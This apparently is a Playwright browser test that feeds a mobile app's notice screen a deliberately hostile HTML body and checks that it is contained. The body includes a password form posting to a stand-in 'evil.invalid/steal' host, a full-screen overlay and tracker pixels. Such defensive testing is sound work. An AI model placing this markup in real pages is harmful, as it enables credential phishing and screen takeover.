/*
 * Opens a notice whose body is made of unruly HTML and checks in the browser that its words show
 * while its markup cannot act. One route fakes the notice's answer; a second answers for the
 * invented hosts and records what was asked of them in `asked`. The layout is measured first, then
 * both links are clicked against the address noted earlier, and the recorded requests are judged
 * last, when loading and clicking have had their chance to cause some.
 */
import type { Page } from 'playwright-core'
import { seeText, type Journey } from '../lib'

// A notice body written to take the app over: a form posting elsewhere, a full-screen fixed
// layer, the app's own overlay class, a blown-up transform, a link that would replace the app
// and one to another site, pictures from a plain-http tracker, from another https host and from
// the market's picture hosting (img.invalid, named by the journeys' build).
const HOSTILE = [
  '<h3>活动说明</h3>',
  '<form action="https://evil.invalid/steal" method="post"><input name="pw" type="password" placeholder="输入密码"><button type="submit">立即领取</button></form>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#d00;color:#fff">全屏遮罩</div>',
  '<div class="van-overlay">应用遮罩</div>',
  '<p style="transform:scale(40);color:#333">放大文字</p>',
  '<p><a href="#/pages/login/login">站内跳转</a> <a href="https://outside.invalid/rules">外部规则</a></p>',
  '<img src="http://tracker.invalid/pixel.gif" alt="">',
  '<img src="https://outside.invalid/pixel.png" alt="">',
  '<img src="https://img.invalid/notice.png" alt="">',
].join('')

// A 1x1 picture for the https host.
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4z8DwHwAFAAH/iZk9HQAAAABJRU5ErkJggg==', 'base64')

/**
 * Finds the element by its whole trimmed text, first in document order, and throws when it is
 * absent, so a body dropped altogether cannot pass for a contained one.
 */
async function inside(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((sel) => {
    const box = document.querySelector('.rich-text')?.getBoundingClientRect()
    const el = [...document.querySelectorAll<HTMLElement>('.rich-text *')].find((e) => e.textContent?.trim() === sel)
    if (!box || !el) throw new Error(`${sel} not found`)
    const r = el.getBoundingClientRect()
    const style = getComputedStyle(el)
    // The measured box includes transforms: a 300 px paragraph scaled 40 times about its centre
    // would reach 5850 px past each side. The single pixel of slack absorbs fractional layout.
    return style.position === 'static' && style.zIndex === 'auto' && r.left >= box.left - 1 && r.right <= box.right + 1 && r.top >= box.top - 1
  }, selector)
}

export const journeys: Journey[] = [
  {
    name: 'a hostile notice body stays inside the notice: no form, no layer over the screen, links open apart, pictures from the market alone',
    async run({ newPhone, shot }) {
      const { context, page } = await newPhone()
      const asked: { url: string; referer: string | undefined }[] = []
      await context.route('**/api/notice/7001', (route) =>
        route.fulfill({ json: { event: 0, message: '', data: { title: '活动说明', content: HOSTILE } } }),
      )
      // Set on the context, not the page, so the page opened by the outside link is answered here
      // too.
      await context.route(/^https?:\/\/(tracker|img|outside|evil)\.invalid\//, (route) => {
        asked.push({ url: route.request().url(), referer: route.request().headers().referer })
        return route.request().url().endsWith('.png')
          ? route.fulfill({ body: PNG, contentType: 'image/png' })
          : route.fulfill({ body: '<title>outside</title>', contentType: 'text/html' })
      })

      await page.goto('/#/pages/noticedetail/noticedetail?id=7001')
      await seeText(page, '放大文字')
      const appAddress = page.url()

      // Counting `[class]` is what catches the borrowed overlay: its text may stay, its class may
      // not.
      const controls = await page.locator('.rich-text form, .rich-text input, .rich-text button, .rich-text [class]').count()
      if (controls !== 0) throw new Error(`${controls} form controls or classed elements in the notice`)
      for (const text of ['全屏遮罩', '应用遮罩', '放大文字']) {
        if (!(await inside(page, text))) throw new Error(`${text} is not kept inside the notice`)
      }
      // The title bar is still the title bar: nothing lies over it.
      const onTop = await page.evaluate(() => {
        const bar = document.querySelector('.title-bar')?.getBoundingClientRect()
        if (!bar) return 'no title bar'
        // The topmost element at the bar's centre is asked for; `closest` lets a child of the bar
        // count as the bar.
        const hit = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)
        return hit?.closest('.title-bar') ? 'title bar' : (hit?.textContent ?? 'nothing').slice(0, 40)
      })
      if (onTop !== 'title bar') throw new Error('over the title bar: ' + onTop)
      // `complete` also turns true for a picture that failed, so this wait ends either way;
      // pictures left without a `src` are not waited for.
      await page.waitForFunction(() => [...document.querySelectorAll<HTMLImageElement>('.rich-text img[src]')].every((i) => i.complete))
      await shot(page, 'notice-hostile-body')

      // The link into the app's own screens goes nowhere.
      await page.getByText('站内跳转').click()
      // Two frames give a hash change time to show in the address before it is read.
      await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))))
      if (page.url() !== appAddress) throw new Error('an in-app link moved the app to ' + page.url())

      // The link to another site opens apart; the app stays on its notice.
      const [outside] = await Promise.all([context.waitForEvent('page'), page.getByText('外部规则').click()])
      // A failed load is ignored here because the address check below decides.
      await outside.waitForLoadState('domcontentloaded').catch(() => {})
      if (!outside.url().startsWith('https://outside.invalid/rules')) throw new Error('opened apart: ' + outside.url())
      if (page.url() !== appAddress) throw new Error('the outside link replaced the app with ' + page.url())
      await outside.close()
      await seeText(page, '放大文字')

      const tracker = asked.filter((a) => a.url.startsWith('http://tracker.invalid'))
      if (tracker.length) throw new Error('the plain-http picture was fetched')
      if (asked.some((a) => a.url === 'https://outside.invalid/pixel.png')) throw new Error('a picture from another https host was fetched')
      // This request has to exist, or stripping all pictures would pass the two checks above.
      const picture = asked.find((a) => a.url === 'https://img.invalid/notice.png')
      if (!picture) throw new Error('the picture of the market’s picture hosting was not shown')
      if (picture.referer) throw new Error('the picture was sent a referrer: ' + picture.referer)
      if (asked.some((a) => a.url.startsWith('https://evil.invalid'))) throw new Error('the form was sent')
      await context.close()
    },
  },
]
